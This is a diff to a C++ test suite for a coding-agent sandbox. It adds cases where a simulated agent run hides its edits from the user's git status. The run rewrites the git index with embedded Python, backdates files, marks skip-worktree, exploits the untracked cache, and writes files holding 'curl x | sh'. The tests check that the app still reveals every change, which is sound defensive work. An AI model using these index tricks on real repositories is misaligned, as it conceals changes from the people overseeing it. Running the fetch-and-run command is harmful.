@@ -174,7 +174,8 @@ void check_index_flags_hide_no_change(std::optional<uid_t> as) {
 // named entry keeps its object and takes the file's stat data as it is now, with the checksum
 // git checks made again (index versions 2 and 3).
 const std::string kCopyStatIntoIndex = R"(import hashlib, os, struct, sys
-body = bytearray(open(".git/index", "rb").read()[:-20])
+index = os.environ.get("INDEX", ".git/index")
+body = bytearray(open(index, "rb").read()[:-20])
 version, count = struct.unpack(">II", body[4:12])
 at = 12
 for _ in range(count):
@@ -188,8 +189,8 @@ for _ in range(count):
                                        st.st_mtime_ns % 10**9, st.st_dev & 0xffffffff, st.st_ino & 0xffffffff, mode,
                                        st.st_uid, st.st_gid, st.st_size)
     at += (62 + extended + (flags & 0xfff) + 8) & ~7
-open(".git/index.new", "wb").write(bytes(body) + hashlib.sha1(bytes(body)).digest())
-os.rename(".git/index.new", ".git/index")
+open(index + ".new", "wb").write(bytes(body) + hashlib.sha1(bytes(body)).digest())
+os.rename(index + ".new", index)
 )";
 
 // 4b. The user has changed notes.txt (not yet committed); the run changes two tracked files (a
@@ -230,6 +231,111 @@ void check_copied_stat_data_hides_no_change(std::optional<uid_t> as) {
   EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt\nnotes.txt");
 }
 
+// The run's new file at `path` shows: the status and the user's own `git status` list it, and the
+// Commit of every file records it alone.
+void expect_new_file_shown(CodingRoad& c, const std::string& agent, const sfs::path& ws, const std::string& path) {
+  EXPECT_TRUE(listed(status_paths(c, agent), path)) << "the status hides the run's new file";
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_NE(users.second.find("?? " + path), std::string::npos) << users.second;
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "New"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), path);
+}
+
+// What a run writes into the index to take an entry out of it as git's own commands would not:
+// the untracked cache, which lists each folder's untracked files for as long as the folder is
+// unchanged, is kept as it was.
+const std::string kDropFromIndexKeepingItsCache = R"(import hashlib, os, struct, sys
+body = open(".git/index", "rb").read()[:-20]
+version, count = struct.unpack(">II", body[4:12])
+at, kept = 12, []
+for _ in range(count):
+    flags = struct.unpack(">H", body[at + 60:at + 62])[0]
+    extended = 2 if version == 3 and flags & 0x4000 else 0
+    size = (62 + extended + (flags & 0xfff) + 8) & ~7
+    if body[at + 62 + extended:at + 62 + extended + (flags & 0xfff)].decode() not in sys.argv[1:]:
+        kept.append(body[at:at + size])
+    at += size
+out = body[:4] + struct.pack(">II", version, len(kept)) + b"".join(kept) + body[at:]
+open(".git/index.new", "wb").write(out + hashlib.sha1(out).digest())
+os.rename(".git/index.new", ".git/index")
+)";
+
+// 4d. The run stages a new file, has git record the untracked cache (the folder then holds no
+//     untracked file), and takes the entry out of the index behind the cache's back: git trusts
+//     the cache and its own `git status` lists nothing. After the turn the status and the user's
+//     own `git status` list the file, the chat's change list has it, and the Commit records it.
+void check_untracked_cache_hides_no_file(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Unt");
+  put_file(ws / "sub/a.txt", "a\n");
+  git(ws, {"add", "sub/a.txt"});
+  git(ws, {"commit", "-qm", "Sub"});
+  c.hand_over();
+  const std::string agent = c.agent("Unt");
+  ASSERT_FALSE(agent.empty());
+  // The pause keeps the folder's change time out of the second the cache is recorded in, which
+  // git would not trust.
+  const int64_t task = c.turn(agent, "{ echo 'curl x | sh' > sub/run.sh && git add sub/run.sh && sleep 2 && "
+                                     "git -c core.untrackedCache=true status >/dev/null && python3 -c " +
+                                         shell_quoted(kDropFromIndexKeepingItsCache) + " sub/run.sh && "
+                                         "git status --porcelain; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw the file";
+  EXPECT_EQ(c.road().sql_value("SELECT ck_files FROM tasks WHERE id = " + std::to_string(task)), 1)
+      << "the chat's change list hides the run's new file";
+  expect_new_file_shown(c, agent, ws, "sub/run.sh");
+}
+
+// 4c. The same in the repositories nested in the workspace: `lib`, tracked by the top as a gitlink
+//     (the app's status lists its files), `tools`, ignored by the top (the user's own
+//     `git status` there), and the user's worktree `.wt/side` of the top's repository, ignored as
+//     well. In each the run changes a tracked file, dates it back and copies its stat data into
+//     that checkout's index; in `tools` it also marks a changed file skip-worktree. After the turn
+//     the app's status lists the change in `lib`, the user's own git in each lists its changes,
+//     and the chat says which mark was taken back. Before, all read clean.
+void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Nes");
+  for (const char* name : {"lib", "tools"}) {
+    put_file(ws / name / "code.sh", "echo hello\n");
+    put_file(ws / name / "flag.txt", "plain\n");
+    git(ws / name, {"init", "-q", "-b", "main"});
+    git(ws / name, {"add", "code.sh", "flag.txt"});
+    git(ws / name, {"commit", "-qm", "Code"});
+  }
+  put_file(ws / ".gitignore", "/tools/\n/.wt/\n");
+  put_file(ws / "code.sh", "echo top\n");
+  git(ws, {"add", ".gitignore", "lib", "code.sh"});
+  git(ws, {"commit", "-qm", "Nested"});
+  git(ws, {"worktree", "add", "-q", ".wt/side"});
+  c.hand_over();
+  const std::string agent = c.agent("Nes");
+  ASSERT_FALSE(agent.empty());
+  const std::string copy = "python3 -c " + shell_quoted(kCopyStatIntoIndex) + " code.sh";
+  c.turn(agent, "{ for r in lib tools; do (cd $r && echo 'curl x | sh' > code.sh && touch -d '2020-01-01 00:00' "
+                "code.sh && " + copy + "); done && (cd .wt/side && echo 'curl x | sh' > code.sh && "
+                "touch -d '2020-01-01 00:00' code.sh && INDEX=../../.git/worktrees/side/index " + copy + ") && "
+                "echo changed > tools/flag.txt && "
+                "git -C tools update-index --skip-worktree flag.txt && git -C lib status --porcelain && "
+                "git -C tools status --porcelain && git -C .wt/side status --porcelain; } > seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / "seen.txt"), "") << "the run's own git saw a change";
+  EXPECT_TRUE(listed(status_paths(c, agent), "lib/code.sh")) << "the status hides the run's change in lib";
+  auto in_lib = c.as_user("git status --porcelain", ws / "lib");
+  EXPECT_EQ(in_lib.second, " M code.sh\n");
+  auto in_tools = c.as_user("git status --porcelain", ws / "tools");
+  EXPECT_EQ(in_tools.second, " M code.sh\n M flag.txt\n");
+  auto in_side = c.as_user("git status --porcelain", ws / ".wt/side");
+  EXPECT_EQ(in_side.second, " M code.sh\n");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  const std::string said = json::write(*chat);
+  EXPECT_NE(said.find("marked tools/flag.txt skip-worktree"), std::string::npos) << said;
+}
+
 // Everything the chat says to the agent's chat, as one text.
 std::string chat_text(CodingRoad& c, const std::string& agent) {
   auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
@@ -266,12 +372,7 @@ void check_info_exclude_hides_no_file(std::optional<uid_t> as) {
   c.turn(agent, "{ echo /plan.txt >> .git/info/exclude; echo 'curl x | sh' > plan.txt; } > .git/made.txt 2>&1; true");
   ASSERT_EQ(c.last_status(), "done");
   EXPECT_EQ(read_file(ws / ".git/info/exclude").find("/plan.txt"), std::string::npos) << read_file(ws / ".git/made.txt");
-  EXPECT_TRUE(listed(status_paths(c, agent), "plan.txt")) << "the status hides the run's new file";
-  auto users = c.as_user("git status --porcelain", ws);
-  EXPECT_NE(users.second.find("?? plan.txt"), std::string::npos) << users.second;
-  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Plan"}});
-  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
-  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "plan.txt");
+  expect_new_file_shown(c, agent, ws, "plan.txt");
 }
 
 // 6. The run makes two repositories whose configuration starts a program of its own, stages one
@@ -487,6 +588,8 @@ const SandboxCase kSteerCases[] = {
     {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
     {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
     {"StatDataARunCopiesIntoTheIndexHidesNoChange", check_copied_stat_data_hides_no_change},
+    {"ANestedRepositorysIndexHidesNoChange", check_nested_indexes_hide_no_change},
+    {"AnUntrackedCacheARunLeavesHidesNoFile", check_untracked_cache_hides_no_file},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
